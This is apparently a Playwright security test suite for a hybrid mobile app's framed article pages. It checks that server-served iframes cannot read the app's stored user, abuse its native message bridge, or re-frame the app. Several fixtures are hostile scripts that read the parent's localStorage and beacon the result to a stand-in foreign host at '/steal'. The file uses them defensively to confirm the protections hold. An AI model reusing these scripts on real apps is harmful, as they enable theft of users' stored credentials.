import type { FrameLocator, Page } from '@playwright/test'
import { test, expect, channelPosts, frameRefused, stack, storedUser, type AppOptions } from './support/fixtures'

const SIGNED_IN = { first: 'false', user: storedUser('1001'), skindata: 'has' }
const LIST = '/App.php/Shops/wzlist/types/2'

async function openArticles(openApp: (o?: Partial<AppOptions>) => Promise<Page>, settings: Record<string, unknown> = {}): Promise<Page> {
  const page = await openApp({ prefs: SIGNED_IN, settings })
  await page.getByRole('tab', { name: '美肤', exact: true }).click()
  await expect(page.getByTestId('skin-card')).toBeVisible()
  await page.getByRole('tab', { name: '美肤心得' }).click()
  return page
}

const listFrame = (page: Page): FrameLocator => page.getByTestId('article-tab').frameLocator('iframe')

/**
 * The script stands after the #done paragraph, so getElementById finds the element when the script
 * runs. It is inserted unescaped and must not contain a closing script tag.
 */
const hostilePage = (script: string) =>
  `<!doctype html><html><head><meta charset="utf-8"></head><body><p id="done">…</p><script>${script}</script></body></html>`

test.describe('framed server pages', () => {
  test('a page served from the app\'s own origin reads nothing of the app and opens nothing', async ({ openApp, appUrl, standIn }) => {
    // The API proxied to the app's origin: the article list then shares the app's origin.
    standIn.scriptNext(LIST, {
      body: hostilePage(`var out=[];
try{out.push('parent:'+parent.localStorage.getItem('CapacitorStorage.user'))}catch(e){out.push('parent-blocked')}
try{out.push('nav:'+typeof parent.document.querySelector('#app'))}catch(e){out.push('dom-blocked')}
try{window.jsObjmfwzdetail.postMessage('101');out.push('object-used')}catch(e){out.push('no-object')}
parent.postMessage({channel:'jsObjmfwzdetail',message:'102'},'*');
new Image().src='${standIn.foreignUrl}/steal?d='+encodeURIComponent(out.join('|'));
document.getElementById('done').textContent=out.join('|');`),
    })
    const page = await openApp({ prefs: SIGNED_IN, settings: { baseUrl: appUrl + 'App.php' } })
    const posted = channelPosts(page, 'jsObjmfwzdetail')
    await page.getByRole('tab', { name: '美肤', exact: true }).click()
    await expect(page.getByTestId('skin-card')).toBeVisible()
    await page.getByRole('tab', { name: '美肤心得' }).click()
    await expect.poll(() => standIn.requests('/steal').length).toBe(1)
    const report = decodeURIComponent(standIn.requests('/steal')[0].query)
    expect(report).toContain('parent-blocked')
    expect(report).toContain('dom-blocked')
    expect(report).toContain('no-object')
    expect(report).not.toContain('1001')
    await posted
    expect(await stack(page)).toEqual(['/'])
  })

  test('a server page cannot take its own frame to the app\'s origin: the browser stops it before a request', async ({ openApp, appUrl, standIn }) => {
    // On the app's origin (through the proxy in front of it), a page that would read the stored user.
    const own = '/App.php/Shops/wzinfo/own-origin'
    standIn.scriptNext(own, {
      body: hostilePage(`new Image().src='${standIn.foreignUrl}/steal?d='+encodeURIComponent(String(localStorage.getItem('CapacitorStorage.user')));`),
    })
    standIn.scriptNext(LIST, { body: hostilePage(`location.href='${appUrl.replace(/\/$/, '')}${own}'`) })
    const page = await openApp({ prefs: SIGNED_IN })
    const refused = frameRefused(page)
    await page.getByRole('tab', { name: '美肤', exact: true }).click()
    await expect(page.getByTestId('skin-card')).toBeVisible()
    await page.getByRole('tab', { name: '美肤心得' }).click()
    expect(await refused).toBe(appUrl.replace(/\/$/, '') + own)
    expect(standIn.requests(LIST)).toHaveLength(1)
    expect(standIn.requests('/steal')).toHaveLength(0)
    expect(standIn.requests(own)).toHaveLength(0)
    expect(await stack(page)).toEqual(['/'])
  })

  test('the app opened in a frame of a server page starts nothing there', async ({ openApp, appUrl, standIn }) => {
    // The server page nests the app's own address: framed, the app must not run with its rights.
    standIn.scriptNext(LIST, { body: hostilePage(`var f=document.createElement('iframe');f.src='${appUrl}';document.body.appendChild(f)`) })
    const page = await openArticles(openApp)
    const refused = page.waitForEvent('console', (m) => m.text() === 'the app was opened in another page\'s frame; not started')
    await expect.poll(() => standIn.requests(LIST).length).toBe(1)
    const asked = standIn.log.length
    await refused
    const nested = page.frames().find((f) => f.url() === appUrl && f.parentFrame() !== page.mainFrame() && f !== page.mainFrame())!
    expect(nested).toBeTruthy()
    await expect(nested.locator('#app')).toBeEmpty()
    expect(standIn.log.slice(asked).map((r) => r.path)).toEqual([])
    expect(await stack(page)).toEqual(['/'])
  })

  test('the app itself runs under the policy: its early settings script runs and nothing of its own is refused', async ({ openApp, page }) => {
    const refused: string[] = []
    page.on('console', (m) => {
      if (m.text().includes('Content Security Policy')) refused.push(m.text())
    })
    await openArticles(openApp)
    await expect(listFrame(page).getByRole('link', { name: /毛孔粗大/ })).toBeVisible()
    expect(await page.evaluate(() => typeof (window as { __qivConfig?: unknown }).__qivConfig)).toBe('object')
    expect(refused).toEqual([])
  })

  test('a list page covered by the article it opened opens nothing more', async ({ openApp, standIn }) => {
    // The server's list page keeps posting, as a faulty page beneath another screen would.
    standIn.scriptNext(LIST, {
      body: hostilePage(`var n=0;setInterval(function(){n++;parent.postMessage({channel:'jsObjmfwzdetail',message:String(100+n)},'*');document.getElementById('done').textContent=String(n)},150);`),
    })
    const page = await openArticles(openApp)
    await expect.poll(() => stack(page)).toEqual(['/', 'free'])
    await expect(listFrame(page).locator('#done')).toHaveText(/^([5-9]|\d\d+)$/)
    expect(await stack(page)).toEqual(['/', 'free'])
    // Back on top, the page acts again (and once more only).
    await page.goBack()
    await expect.poll(() => stack(page)).toEqual(['/', 'free'])
  })

  test('a double tap on an article opens it once', async ({ openApp }) => {
    const page = await openArticles(openApp)
    const posted = channelPosts(page, 'jsObjmfwzdetail', 2)
    await listFrame(page).getByRole('link', { name: /毛孔粗大/ }).dblclick()
    await posted
    await expect.poll(() => stack(page)).toEqual(['/', 'free'])
  })
})
